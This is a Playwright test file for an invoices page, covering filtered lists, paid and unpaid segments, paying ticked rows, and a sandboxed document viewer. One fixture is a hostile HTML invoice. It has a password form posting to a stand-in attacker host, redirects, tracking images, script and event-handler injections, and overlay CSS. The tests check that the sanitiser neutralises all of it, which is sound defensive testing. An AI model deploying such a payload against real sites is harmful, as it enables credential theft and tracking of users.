/*
 * Exercises the invoices page: the list filtered by ids in the address, the paid and unpaid
 * segments, the document viewer and paying the ticked rows. The tests store an account before
 * opening the page, act on rows found by invoice code, and compare the requests the test API
 * recorded with what the page shows. The viewer draws documents in a closed shadow root, which
 * locators can't enter. An init script therefore collects such roots as they are attached, and the
 * viewer tests read the newest one inside the page.
 */
import { test, expect, Page } from './support/fixtures';
import { expectAccessible } from './support/axe';
import { watchOutside } from './support/failures';
import { LOTUS } from '../local-api/src/seed/invoices';

const INVOICES = '/cus/payment/invoices/';
const CARTS = '/cus/payment/cart/';
const PAGE = '/tabs/dashboard/my-invoices';

const rows = (page: Page) => page.locator('invoice-list-item');
/**
 * Finds the sliding wrapper and not the item that rows() counts, because open() is a method of the
 * wrapper.
 */
const row = (page: Page, code: string) =>
  page.locator('ion-item-sliding').filter({ hasText: code });
const checkbox = (page: Page, code: string) =>
  page.getByRole('checkbox', { name: `Select Invoice #${code}` });
const payButton = (page: Page) => page.getByRole('button', { name: 'Pay Selected Invoices' });
const segment = (page: Page, value: 'paid' | 'unpaid') =>
  page.locator(`ion-segment-button[value="${value}"]`);
// The tab bar belongs to the tab frame and is checked with it; this is the invoices page's check.
const expectPageAccessible = (page: Page) => expectAccessible(page, ['ion-tab-bar']);

/** Keeps every closed shadow root the app attaches within reach of the test. */
async function recordClosedRoots(page: Page): Promise<void> {
  // An init script runs in each new document ahead of the page's own scripts, so this must be
  // registered before goto. A root attached before the patch would not be recorded, and every
  // navigation starts with a fresh list.
  await page.addInitScript(() => {
    const roots: ShadowRoot[] = [];
    Object.assign(window, { closedRoots: roots });
    const attach = Element.prototype.attachShadow;
    // This has to be a function and not an arrow, so that "this" is the element being given a
    // root. The native method is called on it and its result handed back unchanged, so the page
    // still gets the closed root it asked for.
    Element.prototype.attachShadow = function (init: ShadowRootInit) {
      const root = attach.call(this, init);
      // Open roots are left out, since they can be read through the element's shadowRoot. The
      // count therefore covers closed roots alone.
      if (init.mode === 'closed') roots.push(root);
      return root;
    };
  });
}

/** What the viewer's isolated view holds, and whether anything of the documents ran. */
function viewerState(page: Page) {
  // Everything is read in one call, so the fields describe the same moment. The call doesn't wait
  // for a document, so callers poll the text first. A count of -1 means that no root was recorded,
  // which keeps a missing view from passing as one with 0 scripts.
  return page.evaluate(() => {
    const w = window as unknown as Record<string, unknown> & { closedRoots: ShadowRoot[] };
    const root = w.closedRoots[w.closedRoots.length - 1];
    // The view counts as unreachable when three things hold: the host exists, its shadowRoot reads
    // as null, and the newest recorded root belongs to it. A missing host gives reachable true, so
    // a viewer that never opened fails the check.
    const host = document.querySelector('app-invoice-payment-detail-modal .document-view');
    return {
      roots: w.closedRoots.length,
      reachable: !host || host.shadowRoot !== null || root?.host !== host,
      text: root?.textContent ?? '',
      metas: root?.querySelectorAll('meta').length ?? -1,
      scripts: root?.querySelectorAll('script').length ?? -1,
      handlers: root?.querySelectorAll('[onload],[onerror],[onclick]').length ?? -1,
      title: root?.querySelector('title')?.textContent ?? null,
      qr: root?.querySelector('.invoice-bottom-row img')?.getAttribute('alt') ?? null,
      footer: root?.querySelector('.invoice-footer')?.textContent ?? null,
      sheet: root?.querySelector('link[rel="stylesheet"]')?.getAttribute('href') ?? null,
      ran: [
        'documentScriptRan',
        'documentHandlerRan',
        'footerScriptRan',
        'footerHandlerRan',
      ].filter((flag) => flag in w),
    };
  });
}

test.describe('invoices named by a notification', () => {
  test('show filtered and ticked, and go into the cart together', async ({ page, api }) => {
    await api.storeAccounts(page, ['alice@example.com']);
    await page.goto(`${PAGE}?ids=502,503`);

    await expect(rows(page)).toHaveCount(2);
    // The order is by code, descending, as the ordering=-code part of the request asks: 0043 comes
    // before 0042 although the address names 502 first.
    await expect(rows(page).locator('h2')).toHaveText(['Invoice #INV-0043', 'Invoice #INV-0042']);
    await expect(checkbox(page, 'INV-0042')).toBeChecked();
    await expect(checkbox(page, 'INV-0043')).toBeChecked();
    await expect(
      page.getByText('This is a filtered list. Please tap here to clear filter.'),
    ).toBeVisible();
    // The request is picked by its id filter, so another list request would not be mistaken for
    // it. The commas arrive encoded: 502,503 becomes 502%2C503.
    const list = api.requests(INVOICES).find((r) => r.query.includes('id__in'));
    expect(list?.query).toBe(
      'limit=30&ordering=-code&status__in=UNPAID%2CPARTIAL&id__in=502%2C503',
    );
    await expectPageAccessible(page);

    await expect(payButton(page)).toBeEnabled();
    await payButton(page).click();
    const post = await api.waitForRequest(
      (r) => r.method === 'POST' && r.path === `${CARTS}sunrise-studio/`,
    );
    // Array order counts in this comparison. The ids follow the list from the top, 503 and then
    // 502, not the order in the address.
    expect(post.body).toMatchObject({ invoice_ids: [503, 502], commit: false });
    await expect(page).toHaveURL(/\/tabs\/cart$/);
    const carts = api.api.store.data.carts.filter((c) => c.owner === 101);
    // Each id list is copied before sorting, so the store keeps its own order. One inner list in
    // the result means one cart holds both invoices; two carts would give two lists.
    expect(carts.map((c) => [...c.invoice_ids].sort())).toEqual([[502, 503]]);
  });

  test('"tap here" shows every unpaid invoice, nothing ticked, without the query', async ({
    page,
    api,
  }) => {
    await api.storeAccounts(page, ['alice@example.com']);
    await page.goto(`${PAGE}?ids=502`);
    await expect(checkbox(page, 'INV-0042')).toBeChecked();
    await expect(rows(page)).toHaveCount(1);

    await page.getByRole('link', { name: 'tap here' }).click();
    // The pattern ends at the path, so an address that still carried ?ids=502 would not match.
    await expect(page).toHaveURL(new RegExp(`${PAGE}$`));
    await expect(rows(page)).toHaveCount(2);
    await expect(checkbox(page, 'INV-0042')).not.toBeChecked();
    await expect(checkbox(page, 'INV-0043')).not.toBeChecked();
    await expect(page.getByText('This is a filtered list.')).toHaveCount(0);
    await expect(payButton(page)).toBeDisabled();
  });
});

// The sanitiser parses a document apart from the page before it cleans it; an SVG's load handler
// fires there and the page's content policy refuses it, with a console message. What reaches the
// view has no handler and no script left, as the tests check.
const PARSED_HANDLER_REFUSED =
  /Executing inline event handler violates the following Content Security Policy/;

/**
 * A document that tries everything, written on one line with meta elements early: input, leaving
 * the app, covering it, loading over http, another base address, running script.
 */
const HOSTILE_DOCUMENT = [
  '<!DOCTYPE html><html><head><meta charset="utf-8"><title>Invoice HX-1</title>',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">',
  '<style>.hx-total { color: rgb(0, 128, 0); } ion-title { color: rgb(0, 128, 0); }',
  '.hx-cover { position: fixed; inset: 0; z-index: 99999; background: white; }',
  '#terms { position: relative; z-index: 100000; }',
  ':host { position: fixed !important; inset: 0 !important; z-index: 99999 !important;',
  ' transform: none !important; background: white !important; }',
  '@import url(http://evil.test/a.css);</style>',
  '<link rel="stylesheet" href="http://evil.test/b.css"></head><body>',
  '<h1>Invoice HX-1</h1><p class="hx-total">Total due: SGD 12.00</p>',
  '<form action="https://evil.test/steal" method="post"><p>Confirm your password</p>',
  '<input type="password" name="pw"><button type="submit">Send</button></form>',
  '<img src="http://evil.test/track.png" alt="tracker"><img src="https://pics.test/ok.png" alt="stamp">',
  '<a href="https://elsewhere.test/terms" id="terms" target="_self">Our terms</a> ',
  '<a href="/tabs/cart" id="cart">Cart</a><div class="hx-cover">Covered</div>',
  '<iframe src="https://evil.test/frame"></iframe><object data="https://evil.test/x"></object>',
  '<video src="http://evil.test/v.mp4" autoplay></video>',
  '<svg><script>window.hostileRan=1</script></svg><img src="x" onerror="window.hostileRan=1">',
  '<script>window.documentScriptRan=1</script><p>Thank you, Faith.</p></body></html>',
].join('');

test.describe('the documents', () => {
  test.use({
    expectedConsoleErrors: [/violates the following Content Security Policy/],
  });
  // Both steps must come before a test's first navigation: the recorder takes effect from the next
  // document on. Tests in the nested group get them as well.
  test.beforeEach(async ({ page, api }) => {
    await recordClosedRoots(page);
    await api.storeAccounts(page, ['faith@example.com']);
  });

  test('a receipt opens as its newest payment, with the footer and no QR', async ({
    page,
    api,
  }) => {
    await page.goto(`${PAGE}?type=paid`);
    await expect(rows(page).locator('h2')).toHaveText(['#LY-0102', '#LY-0101']);
    // The exact path separates the list from the downloads, whose paths begin the same way.
    const list = api.requests(INVOICES).find((r) => r.path === INVOICES);
    expect(list?.query).toBe('limit=30&ordering=-code&status__in=PAID');
    await expect(page.getByRole('button', { name: 'Pay Selected Invoices' })).toHaveCount(0);
    await expectPageAccessible(page);

    await rows(page).filter({ hasText: 'LY-0101' }).click();
    await expect(page.getByText('Receipt Details')).toBeVisible();
    // The invoice was paid twice, and the path compared below names the later payment under
    // payments/, not the invoice itself.
    const download = await api.waitForRequest((r) => r.path.includes('/download/'));
    expect([download.path, download.query]).toEqual([
      `/cus/payment/payments/${LOTUS.paidTwiceLater}/download/`,
      'as=html',
    ]);
    // The request being sent doesn't mean that the document is drawn, so the text is polled before
    // the single reading below.
    await expect.poll(async () => (await viewerState(page)).text).toContain('Receipt PAY-2352');
    const state = await viewerState(page);
    // Here null for the QR means that no image was found in the bottom row. The metas count of 0
    // shows that the elements are gone, while the title's text is kept.
    expect(state).toMatchObject({
      roots: 1,
      reachable: false,
      metas: 0,
      scripts: 0,
      handlers: 0,
      title: 'Receipt PAY-2352',
      qr: null,
      sheet: 'rich-text.css',
      ran: [],
    });
    expect(state.footer).toContain('Bank transfer: DBS 012-345678-9');
  });

  test('an unpaid invoice opens from "View Detail" with the QR, then the footer', async ({
    page,
    api,
  }) => {
    await page.goto(PAGE);
    await expect(rows(page).locator('h2')).toHaveText([
      'Invoice #LY-0105',
      'Invoice #LY-0104',
      'Invoice #LY-0103',
    ]);
    // Credited in full: nothing left to pay, so it cannot be ticked.
    await expect(checkbox(page, 'LY-0105')).toBeDisabled();
    await expect(checkbox(page, 'LY-0103')).toBeEnabled();

    // A tap on an unpaid row opens nothing.
    await row(page, 'LY-0103').locator('h2').click();
    await expect(page.getByText('Invoice Details')).toHaveCount(0);

    // Calls the component's own method to slide the row open, which brings out "View Detail"
    // without imitating a drag.
    await row(page, 'LY-0103').evaluate((el) => (el as HTMLIonItemSlidingElement).open('end'));
    await row(page, 'LY-0103').getByText('View Detail').click();
    await expect(page.getByText('Invoice Details')).toBeVisible();
    await api.waitForRequest(
      (r) => r.path === `/cus/payment/invoices/${LOTUS.unpaid}/download/` && r.query === 'as=html',
    );
    await expect.poll(async () => (await viewerState(page)).text).toContain('Invoice LY-0103');
    const state = await viewerState(page);
    expect(state).toMatchObject({
      reachable: false,
      metas: 0,
      scripts: 0,
      handlers: 0,
      title: 'Invoice LY-0103',
      qr: 'Payment QR code',
      ran: [],
    });
    expect(state.text).toContain('Amount due: SGD 85.00');
    expect(state.footer).toContain('Bank transfer');
    // The class names are read in document order, so the comparison below fixes the QR ahead of
    // the footer and allows nothing else in that row.
    const order = await page.evaluate(() => {
      const roots = (window as unknown as { closedRoots: ShadowRoot[] }).closedRoots;
      const bottom = roots[roots.length - 1].querySelector('.invoice-bottom-row');
      return [...(bottom?.children ?? [])].map((c) => c.className);
    });
    expect(order).toEqual(['invoice-qr', 'rich-text invoice-footer']);

    await page.getByRole('button', { name: 'Close' }).click();
    await expect(page.getByText('Invoice Details')).toHaveCount(0);
  });

  test('a hostile document on one line stays in its view: its link opens outside, nothing runs', async ({
    page,
    api,
    context,
  }) => {
    // The answer is replaced in the browser, so the route must be in place before the viewer asks
    // for the document. The trailing wildcard lets the address match with its as=html query.
    await page.route(`**/cus/payment/invoices/${LOTUS.unpaid}/download/**`, (route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: HOSTILE_DOCUMENT }),
    );
    const { foreign, dialogs } = await watchOutside(context, page, api);

    await page.goto(PAGE);
    await row(page, 'LY-0103').evaluate((el) => (el as HTMLIonItemSlidingElement).open('end'));
    await row(page, 'LY-0103').getByText('View Detail').click();
    await expect(page.getByText('Invoice Details')).toBeVisible();
    // All of it, past its meta elements.
    await expect.poll(async () => (await viewerState(page)).text).toContain('Thank you, Faith.');
    expect(await viewerState(page)).toMatchObject({
      reachable: false,
      metas: 0,
      scripts: 0,
      handlers: 0,
      title: 'Invoice HX-1',
      ran: [],
    });
    // Looks inside the same root for what viewerState doesn't report: leftover controls, the
    // form's words, image sources and link attributes, along with one colour inside the view and
    // one outside it.
    const inside = await page.evaluate(() => {
      const roots = (window as unknown as { closedRoots: ShadowRoot[] }).closedRoots;
      const root = roots[roots.length - 1];
      const link = root.querySelector('a#terms');
      return {
        controls: root.querySelectorAll(
          'form, input, button, textarea, select, iframe, object, embed, video, base, svg',
        ).length,
        formText: root.textContent?.includes('Confirm your password') ?? false,
        tracker: root.querySelector('img[alt="tracker"]')?.getAttribute('src') ?? null,
        stamp: root.querySelector('img[alt="stamp"]')?.getAttribute('src') ?? null,
        inner: root.querySelector('a#cart')?.getAttribute('href') ?? null,
        link: [link?.getAttribute('target'), link?.getAttribute('rel')],
        // The document's own style sheet applies inside its view, and not outside it.
        totalColour: getComputedStyle(root.querySelector('.hx-total')!).color,
        appColour: getComputedStyle(document.querySelector('ion-title')!).color,
      };
    });
    expect(inside).toMatchObject({
      controls: 0,
      formText: true,
      tracker: null,
      stamp: 'https://pics.test/ok.png',
      inner: null,
      link: ['_blank', 'noopener noreferrer'],
      totalColour: 'rgb(0, 128, 0)',
    });
    // The document's sheet also has a rule turning ion-title green. The same green on the app's
    // title would mean that the sheet had leaked out of the view.
    expect(inside.appColour).not.toBe('rgb(0, 128, 0)');

    // The document's full-screen cover stays inside its frame: the close button is still reached.
    const close = page.locator('app-invoice-payment-detail-modal ion-header ion-button');
    await expect(close.getByRole('button', { name: 'Close' })).toBeVisible();
    const box = (await close.boundingBox())!;
    // The document tries to cover the app twice, with a fixed block and with a :host rule that
    // stretches the view itself. The button's centre is probed, for example x 330 for a box at 300
    // with width 60, and the topmost element there must belong to this very button.
    const reached = await close.evaluate(
      (button, [x, y]) => document.elementFromPoint(x, y)?.closest('ion-button') === button,
      [box.x + box.width / 2, box.y + box.height / 2],
    );
    expect(reached).toBe(true);

    // A tap on its link: a new window without an opener; the app stays where it was.
    const link = await page.evaluateHandle(() => {
      const roots = (window as unknown as { closedRoots: ShadowRoot[] }).closedRoots;
      return roots[roots.length - 1].querySelector('a#terms') as HTMLElement;
    });
    // Locators can't find elements in a closed root, so a handle taken from the recorded root
    // supplies the position, in viewport coordinates.
    const spot = (await link.asElement()!.boundingBox())!;
    // The wait for the popup starts before the click; started afterwards, it could miss the event.
    // The mouse clicks a point and hits whatever is on top there, which is why the document gives
    // this link z-index 100000, above its cover at 99999.
    const [popup] = await Promise.all([
      page.waitForEvent('popup'),
      page.mouse.click(spot.x + spot.width / 2, spot.y + spot.height / 2),
    ]);
    await expect(popup.getByText('elsewhere')).toBeVisible();
    expect(await popup.evaluate(() => window.opener)).toBeNull();
    await popup.close();
    await expect(page).toHaveURL(new RegExp(`${PAGE}$`));
    await expect(page.getByText('Invoice Details')).toBeVisible();

    // The document sets both flags, and viewerState reports only the first. Asking after the click
    // covers the link as well.
    expect(await page.evaluate(() => 'documentScriptRan' in window || 'hostileRan' in window)).toBe(
      false,
    );
    expect(dialogs).toEqual([]);
    expect(foreign.filter((u) => u.startsWith('http:'))).toEqual([]);
    expect(foreign.filter((u) => u.includes('evil.test'))).toEqual([]);
  });

  // The group exists to set its own expected console errors, which replace the outer group's
  // value. The outer beforeEach still runs for it.
  test.describe(() => {
    // One pattern: a second one would be read as the option's settings.
    test.use({ expectedConsoleErrors: [new RegExp(`status of 403|${PARSED_HANDLER_REFUSED}`)] });
    test('a download the server refuses shows its reason and keeps the page', async ({
      page,
      api,
    }) => {
      // The fault has to be set before "View Detail" asks for the download. The tags in the reason
      // are there to show how the toast treats markup.
      api.fault({
        path: `/cus/payment/invoices/${LOTUS.unpaid}/download/`,
        status: 403,
        body: { detail: 'Invoices of this branch are <b>closed</b>.' },
      });
      await page.goto(PAGE);
      await row(page, 'LY-0103').evaluate((el) => (el as HTMLIonItemSlidingElement).open('end'));
      await row(page, 'LY-0103').getByText('View Detail').click();
      // The comparison is on text, so the tags must appear as written. Had they been parsed as
      // HTML, the text would read "are closed." and the check would fail.
      await expect(page.locator('ion-toast')).toContainText(
        'Invoices of this branch are <b>closed</b>.',
      );
      await expect(page.getByText('Invoice Details')).toHaveCount(0);
      await expect(rows(page)).toHaveCount(3);
    });
  });
});

test('each segment is loaded the first time it shows and kept afterwards', async ({
  page,
  api,
}) => {
  await api.storeAccounts(page, ['faith@example.com']);
  await page.goto(PAGE);
  await expect(rows(page)).toHaveCount(3);
  await segment(page, 'paid').click();
  await expect(rows(page).locator('h2')).toHaveText(['#LY-0102', '#LY-0101']);
  await expect(rows(page).first()).toContainText('Paid on');
  await segment(page, 'unpaid').click();
  await expect(rows(page)).toHaveCount(3);
  await segment(page, 'paid').click();
  await expect(rows(page)).toHaveCount(2);
  const lists = api.requests(INVOICES).filter((r) => r.path === INVOICES);
  // Four showings, unpaid, paid, unpaid and paid, must leave just two list requests, in the order
  // of first showing. A reload on returning to a segment would add a third.
  expect(lists.map((r) => r.query)).toEqual([
    'limit=30&ordering=-code&status__in=UNPAID%2CPARTIAL',
    'limit=30&ordering=-code&status__in=PAID',
  ]);
});

test('a company paid by bank transfer explains how to pay and sends nothing', async ({
  page,
  api,
}) => {
  await api.storeAccounts(page, ['faith@example.com']);
  await page.goto(PAGE);
  await checkbox(page, 'LY-0103').click();
  await expect(checkbox(page, 'LY-0103')).toBeChecked();
  await payButton(page).click();
  await expect(page.locator('ion-alert')).toContainText(
    'Please make payment via PayNow or bank transfer and notify us once you have completed the payment.',
  );
  await page.locator('ion-alert').getByRole('button', { name: 'Ok' }).click();
  // Reading the cart is allowed, so GET requests are set aside; any other method would mean that
  // the tap on the pay button had sent something.
  expect(api.requests(CARTS).filter((r) => r.method !== 'GET')).toEqual([]);
  await expect(page).toHaveURL(new RegExp(`${PAGE}$`));
});
